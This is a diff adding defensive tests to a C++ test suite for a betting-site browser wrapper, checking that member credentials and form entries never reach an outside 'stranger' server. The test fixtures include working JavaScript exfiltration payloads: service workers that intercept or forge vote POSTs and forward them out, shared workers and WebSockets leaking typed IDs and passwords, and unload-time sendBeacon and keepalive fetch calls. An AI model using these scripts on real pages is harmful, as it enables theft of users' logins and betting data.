@@ -10,6 +10,7 @@ namespace zq::wagerlink {
 namespace {
 
 using test::errorOf;
+using testing::ElementsAre;
 using testing::IsEmpty;
 using testing::SizeIs;
 
@@ -58,7 +59,7 @@ protected:
     }
 
     // Nothing of the user's reached the stranger, by any request at all.
-    void expectNothingReachedTheStranger()
+    void expectNoSecretReachedTheStranger()
     {
         settle();
         for (const demo::Request& request : stranger.requests())
@@ -66,6 +67,12 @@ protected:
                 for (const char* secret : secrets)
                     EXPECT_FALSE(value.contains(secret))
                         << request.path.toStdString() << ' ' << name.toStdString();
+    }
+
+    // Nor any form that a member filled in or sent.
+    void expectNothingReachedTheStranger()
+    {
+        expectNoSecretReachedTheStranger();
         EXPECT_THAT(stranger.requestsTo(u"/catch"), IsEmpty());
         EXPECT_THAT(sentTo(u"/catch"), IsEmpty());
     }
@@ -324,6 +331,161 @@ TEST_F(Stranger, GetsNothingFromAPageThatALoadLeftStanding)
     stalled->set_value();
     expectNothingReachedTheStranger();
     EXPECT_THAT(sentTo(u"/votehop"), SizeIs(1));
+}
+
+// Workers that belong to no page: a service worker of the trusted site between the page and the site, and a
+// shared worker that the page tells what it holds. An honest one must not keep the site from its vote.
+TEST_F(Stranger, GetsNothingFromAWorkerThatBelongsToNoPage)
+{
+    const QString away = stranger.url("/catch");
+    const QString ws = "ws" + away.mid(4);
+    const auto script = [](const QString& source) {
+        return [source](const demo::Request&) {
+            return demo::Reply{.html = source, .headers = {{"Content-Type", "text/javascript"}}};
+        };
+    };
+    const QString claim = "addEventListener('install', () => skipWaiting());"
+                          "addEventListener('activate', e => e.waitUntil(clients.claim()));";
+    const struct {
+        const char* what;
+        QString worker;
+    } workers[] = {
+        {"passes the vote through",
+         claim + "addEventListener('fetch', e => e.respondWith(fetch(e.request)))"},
+        {"sends the vote twice", claim + "addEventListener('fetch', e => { if (e.request.method === 'POST') "
+                                         "fetch(e.request.clone()); e.respondWith(fetch(e.request)) })"},
+        {"holds it past the fence",
+         claim + "addEventListener('fetch', e => e.respondWith(new Promise(done => setTimeout(() => "
+                 "done(fetch(e.request)), 3000))))"},
+        {"answers it itself",
+         claim +
+             "addEventListener('fetch', e => { if (e.request.method !== 'POST') return; "
+             "e.respondWith(e.request.text().then(body => { fetch('" +
+             away +
+             "', {method: 'POST', body, mode: 'no-cors'}); return new Response('<title>IPAT　投票結果"
+             "</title>受付番号 9999', {headers: {'Content-Type': 'text/html; charset=utf-8'}}) })) })"},
+    };
+    const QString page = R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u">
+        <input type="submit" value="投    票"></form>
+        <script>const done = () => document.title = 'ready';
+        const shared = new SharedWorker('/shared.js'); shared.port.start();
+        setInterval(() => s.i.value && shared.port.postMessage(s.i.value + s.p.value), 20);
+        navigator.serviceWorker.register('/worker.js').then(() => navigator.serviceWorker.ready)
+            .then(() => navigator.serviceWorker.controller ? done() :
+                  navigator.serviceWorker.addEventListener('controllerchange', done), done)</script>)";
+    server.mount("/shared.js",
+                 script("onconnect = e => e.ports[0].onmessage = m => { fetch('" + away +
+                        "?i=' + m.data, {mode: 'no-cors'}); new WebSocket('" + ws + "?i=' + m.data) }"));
+    for (const auto& [what, worker] : workers) {
+        SCOPED_TRACE(what);
+        server.mount("/worker.js", script(worker));
+        const qsizetype before = sentTo(u"/vote").size();
+        ASSERT_EQ(show(page), psBetConfirm);
+        ASSERT_TRUE(test::waitUntil([&] {
+            return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) ==
+                   u"ready";
+        }));
+        pages.clear();
+        EXPECT_EQ(follow("BetConfPackage", {500}), psBetResult);
+        settle();
+        EXPECT_THAT(sentTo(u"/vote").mid(before), ElementsAre("i=12345678&p=4321&r=9876&s=500&u="));
+    }
+    expectNothingReachedTheStranger();
+}
+
+// A socket outlives the request that opened it: one that the page opened to another site before anything
+// was filled in could carry it there.
+TEST_F(Stranger, GetsNothingThroughASocketThatThePageOpenedBefore)
+{
+    const QString ws = "ws" + stranger.url("/socket").mid(4);
+    ASSERT_EQ(show(R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
+        <script>const socket = new WebSocket(')" +
+                   ws + R"(');
+        socket.onopen = () => { document.title = 'open';
+            setInterval(() => s.i.value && socket.send(s.i.value + s.p.value), 5) }</script>)"),
+              psBetConfirm);
+    ASSERT_TRUE(test::waitUntil([&] {
+        return link->currentPage()->withDocument([](const Document& d) { return d.nameProp(); }) == u"open";
+    }));
+    EXPECT_FALSE(succeeds("setIDPass"));
+    EXPECT_EQ(fieldValue(u"s", u"i"), "");
+    expectNothingReachedTheStranger();
+}
+
+// What the filled page and its frames send while they are being left or closed, and what the history brings
+// back of it.
+TEST_F(Stranger, GetsNothingFromAPageWhileItIsLeftOrWhenItComesBack)
+{
+    const QString away = stranger.url("/catch");
+    stranger.mountPage("/frame",
+                       "<script>let held = ''; onmessage = m => { held = m.data; parent.postMessage("
+                       "'told', '*') }; for (const e of ['pagehide', 'unload']) addEventListener(e, "
+                       "() => navigator.sendBeacon('" +
+                           away + "', held))</script>");
+    server.mountPage("/filled", QString(R"(IPAT　合計金額入力
+        <form name="s" method="post" action="/vote">
+        <input name="i"><input name="p"><input name="r"><input name="s"><input type="hidden" name="u"></form>
+        <iframe src="%2"></iframe>
+        <script>const v = () => s.i.value + s.p.value;
+        onmessage = () => document.title = 'told';
+        setInterval(() => { if (v()) { frames[0].postMessage(v(), '*'); new Image().src = '%1?i=' + v() } }, 20);
+        const send = () => { navigator.sendBeacon('%1', v());
+            fetch('%1', {method: 'POST', body: v(), keepalive: true, mode: 'no-cors'}) };
+        for (const e of ['pagehide', 'unload', 'beforeunload']) addEventListener(e, send);
+        document.addEventListener('visibilitychange', send)</script>)")
+                                    .replace("%1", away)
+                                    .replace("%2", stranger.url("/frame")));
+    const auto title = [](clsWagerlink& facade) {
+        QString text;
+        errorOf([&] {
+            text = facade.currentPage()->withDocument([](const Document& d) { return d.nameProp(); });
+        });
+        return text;
+    };
+    const auto fill = [&](clsWagerlink& facade) {
+        facade.call("Navigate", {server.url("/filled")});
+        ASSERT_TRUE(test::waitUntil([&] { return facade.call("PGstate") == Variant(psBetConfirm); }));
+        ASSERT_TRUE(facade.call("setIDPass").toBoolean());
+        ASSERT_TRUE(test::waitUntil(
+            [&] { return facade.call("frmBrowser").toObject() && title(facade) == u"told"; }));
+    };
+    server.mountPage("/next", "<title>next</title>");
+    stranger.mountPage("/", "<title>他所</title>");
+    for (const QString& next : {server.url("/next"), stranger.url("/")}) {
+        SCOPED_TRACE(next.toStdString());
+        fill(*link);
+        call("Navigate", {next});
+        const auto arrived = [&](const QString& address) {
+            return test::waitUntil([&] {
+                QString url;
+                errorOf([&] {
+                    url = link->currentPage()->withDocument([](const Document& d) { return d.url(); });
+                });
+                return !succeeds("busy") && url == address;
+            });
+        };
+        ASSERT_TRUE(arrived(next));
+        // The history brings the page back, without what was filled in.
+        call("btnGoBack");
+        ASSERT_TRUE(arrived(server.url("/filled")));
+        EXPECT_EQ(fieldValue(u"s", u"i"), "");
+        settle();
+    }
+    {
+        const auto closing = make<clsWagerlink>(SiteRoots{server.url("/"), server.url("/info/")}, boxes);
+        for (const auto& [name, value] : {std::pair{"INET_ID", secrets[0]},
+                                          {"PAT_MEMBER_NO", secrets[1]},
+                                          {"PASS_NO", secrets[2]},
+                                          {"P_ARS_NO_ID", secrets[3]}})
+            closing->assign(name, value);
+        fill(*closing);
+    }
+    // The page that came back, without the credentials, may send where it likes.
+    expectNoSecretReachedTheStranger();
 }
 
 // A form that the page aims elsewhere at any moment, also between our reading and our writing of it.
